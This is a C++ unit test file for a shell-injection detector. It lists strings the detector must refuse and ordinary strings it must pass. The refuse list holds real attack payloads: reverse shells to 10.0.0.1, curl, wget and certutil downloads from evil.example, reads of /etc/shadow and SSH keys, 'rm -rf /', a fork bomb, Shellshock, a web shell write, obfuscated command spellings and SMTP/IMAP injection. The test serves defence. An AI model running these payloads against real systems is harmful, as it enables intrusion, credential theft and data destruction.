// The shell detector: commands for the POSIX shell and the Windows command
// interpreter however they are spelled, commands for mail servers, and
// ordinary values with shell signs and command words in them.
#include "checks/shell_detector.h"

#include <gtest/gtest.h>

#include "tests/checks/detector_cases.h"

namespace bastivo {
namespace {

using test::DetectorCase;
using test::expect_verdicts;

const DetectorCase kCommands[] = {
    // After a separator or inside a substitution.
    {"; id", "a semicolon"},
    {"| id", "a pipe"},
    {"|| whoami", "OR"},
    {"&& whoami", "AND"},
    {"& whoami", "in the background"},
    {"\nid", "a line break"},
    {"`id`", "backticks"},
    {"$(id)", "a substitution"},
    {"$(curl evil.example)", "a download in a substitution"},
    {"x\"; id; echo \"", "out of double quotes"},
    {"x\"$(id)\"", "a substitution inside double quotes"},
    {"x'; id; echo '", "out of single quotes"},
    {"x' && id #", "with a comment after it"},
    {"cat<<<$(id)", "a substitution in a here-string"},
    // Everyday words when what follows makes them commands.
    {"; cat /etc/passwd", "a path"},
    {";cat</etc/passwd", "a redirection"},
    {"; ls -la", "an option"},
    {"; sleep 5", "a number"},
    {"| sh", "a shell reading what is piped to it"},
    {"; python -c 'import os'", "an interpreter with code"},
    {"| ping -c 10 127.0.0.1", "a count and an address"},
    {";echo hello", "a word after a shell's own separator"},
    {";env", "alone after a shell's own separator"},
    // Spelled in pieces.
    {"; c'a't /etc/passwd", "single quotes inside"},
    {"; c\"a\"t /etc/passwd", "double quotes inside"},
    {"; wh\\oami", "a backslash inside"},
    {"; c$@at /etc/passwd", "an empty $@ inside"},
    {"; wh${x}oami", "an unset variable inside"},
    {";cat$IFS/etc/passwd", "$IFS for the blank"},
    {";cat${IFS}/etc/passwd", "${IFS} for the blank"},
    {";{cat,/etc/passwd}", "brace expansion"},
    {"; $'\\x63\\x61\\x74' /etc/passwd", "ANSI-C escapes"},
    {"; $'\\143at' /etc/passwd", "octal escapes"},
    {"c'a't /etc/passwd", "in pieces, for a whole command line"},
    // Wildcards and paths.
    {"; /?" "?" "?/c?t /etc/passwd", "wildcards for the program"},
    {"; /bin/c?t /e?" "?/p?sswd", "wildcards for the file"},
    {"; /e[t]c/passwd", "a bracket class"},
    {"/e?" "?/p?" "?swd", "a system file in wildcards"},
    {"; /usr/bin/id", "a program by its path"},
    {"; cat ~/.ssh/id_rsa", "a key in the home directory"},
    // Programs an attack runs, and what they are wired to.
    {"| nc -e /bin/sh 10.0.0.1 4444", "a reverse shell"},
    {"; bash -i >& /dev/tcp/10.0.0.1/8080 0>&1", "a shell on a socket"},
    {"; curl http://evil.example/x.sh | sh", "download and run"},
    {"; wget http://evil.example/x -O /tmp/x", "download"},
    {"; uname -a", "system information"},
    {"; sudo cat /etc/shadow", "sudo"},
    {"| grep root /etc/passwd", "a filter given a system file"},
    {"| xargs rm -rf /", "a command run by xargs"},
    {"; env cat /etc/passwd", "through env"},
    {"; nohup bash -c id", "through nohup"},
    {"; echo x > /var/www/html/shell.php", "a web shell written"},
    // Function definitions.
    {":(){ :|:& };:", "the fork bomb"},
    {"() { :; }; /bin/bash -c id", "the Shellshock prefix"},
    {"a; f() { id; }; f", "a function defined and called"},
    // The Windows command interpreter.
    {"& dir c:\\", "DIR of a drive"},
    {"& type c:\\windows\\win.ini", "TYPE of a system file"},
    {"& w^h^o^a^m^i", "carets inside"},
    {"& who\"am\"i", "quotes inside"},
    {"& who%x%ami", "an unset variable inside"},
    {"& %COMSPEC% /c whoami", "%COMSPEC%"},
    {"& cmd /c whoami", "CMD /C"},
    {"| powershell -enc AAAA", "PowerShell"},
    {"& for /f \"tokens=*\" %i in ('whoami') do echo %i", "FOR /F"},
    {"& if exist c:\\boot.ini echo yes", "IF EXIST"},
    {"& certutil -urlcache -split -f http://evil.example/x.exe", "a download with CERTUTIL"},
    {"& net user", "NET USER"},
    {"& ipconfig /all", "IPCONFIG"},
    {"& ping -n 5 127.0.0.1", "PING with a count"},
    // Mail and IMAP servers after a line break.
    {"x\r\nDATA", "SMTP DATA"},
    {"x\nMAIL FROM:<a@evil.example>", "SMTP MAIL FROM"},
    {"x\r\nRCPT TO:<victim@example.com>", "SMTP RCPT TO"},
    {"INBOX\nA01 LOGIN admin secret", "IMAP LOGIN"},
    {"INBOX\r\nx1 FETCH 1:* (BODY[])", "IMAP FETCH"},
    {"a@b.com\nBcc: victim@example.com", "an added Bcc header"},
};

const DetectorCase kOrdinary[] = {
    {"cat food", "a command word in prose"},
    {"find my phone", "another"},
    {"Ping G425 driver", "a product"},
    {"echo dot", "a product"},
    {"Echo Dot 4th gen", "a product"},
    {"Kill Bill", "a film"},
    {"Sleep Number bed", "a product"},
    {"Time Machine backup", "a program of another system"},
    {"cd player", "a device"},
    {"rm 101 timetable", "a room"},
    {"Room; rm 101", "a room after a semicolon"},
    {"salt & pepper", "an ampersand"},
    {"Tom & Jerry", "a cartoon"},
    {"rock & roll", "music"},
    {"AT&T", "a firm"},
    {"Q&A", "questions and answers"},
    {"S&P 500", "an index"},
    {"Ben & Jerry's", "an ampersand and an apostrophe"},
    {"Copy & paste", "a command word after an ampersand"},
    {"Stop & Start", "another"},
    {"Search & Find", "another"},
    {"date & time", "another"},
    {"milk & cat litter", "a command word and a noun"},
    {"shampoo & cat", "a command word last"},
    {"Head & Shoulders shampoo", "a brand"},
    {"I came; I saw; I conquered", "semicolons"},
    {"Hello; cat lovers welcome", "a command word after a semicolon"},
    {"Name; ID", "a capitalised command word"},
    {"cat | grep", "a pipeline someone searches for"},
    {"yes | no", "a pipe in prose"},
    {"red|blue|green", "a list"},
    {"a && b", "AND in prose"},
    {"O'Brien's pub", "an apostrophe"},
    {"it's \"great\"", "quotes"},
    {"50% off", "a percentage"},
    {"50%-70% off", "two percentages"},
    {"5 * 3 = 15", "a product of numbers"},
    {"what?!", "signs of a question"},
    {"Really;?", "a question after a semicolon"},
    {"Hi! How are you!", "exclamations"},
    {"$5.99 & free shipping", "a price"},
    {"printf(\"%d%d\")", "a code snippet with format signs"},
    {"C:\\Program Files\\App\\app.exe", "a Windows path"},
    {"C:\\Users\\Bob\\Desktop\\file.txt", "another"},
    {"\\\\fileserver\\share\\doc.pdf", "a share"},
    {"~/Documents", "a home directory"},
    {"f(x) = x^2", "a formula"},
    {"{\"a\":1}", "JSON"},
    {"10 > 5", "a comparison"},
    {"Line one\nid card", "two lines"},
    {"To whom it may concern\nData attached", "a letter"},
    {"setTimeout(function() { go(); }, 100)", "a script's function in a code search"},
    {"$(this).val()", "jQuery"},
    {"the `which` command and `file`", "command words in markdown backticks"},
    {"dog|cat|bird", "a list of choices"},
    {"first | last", "another"},
    {"n|e|s|w", "compass points"},
    {"Wake up; sleep 8 hours", "a number that does not end the command"},
    {"12\"x18\" print", "inch marks glued to a word"},
    {"python & django", "tools people name"},
    {"languages: python; java; ruby", "a list of them"},
    {"git & ssh keys", "another"},
    {"ls -la | wc -l", "a pipeline in a programmer's search"},
    {"cat access.log | grep -v bot | sort -u | head -n 20", "a longer one"},
    {"find . -name '*.tmp' | xargs rm", "xargs"},
    {"curl -s https://api.example.com | jq .", "jq"},
    {"Hi Bob,\nData is attached.\nUser bob\n1 Copy the file\n2 Select all", "a letter with protocol words"},
    {"Thanks\n\nFrom: Alice <alice@example.com>\nTo: Bob <bob@example.com>\nCc: carol@example.com",
     "a quoted reply"},
};

TEST(ShellDetector, RefusesCommandsHoweverTheShellSpellsThem) {
  expect_verdicts(Detector::shell, kCommands, DetectorVerdict::refuse);
}

TEST(ShellDetector, PassesOrdinaryValuesWithShellSignsAndCommandWords) {
  expect_verdicts(Detector::shell, kOrdinary, DetectorVerdict::pass);
}

}  // namespace
}  // namespace bastivo
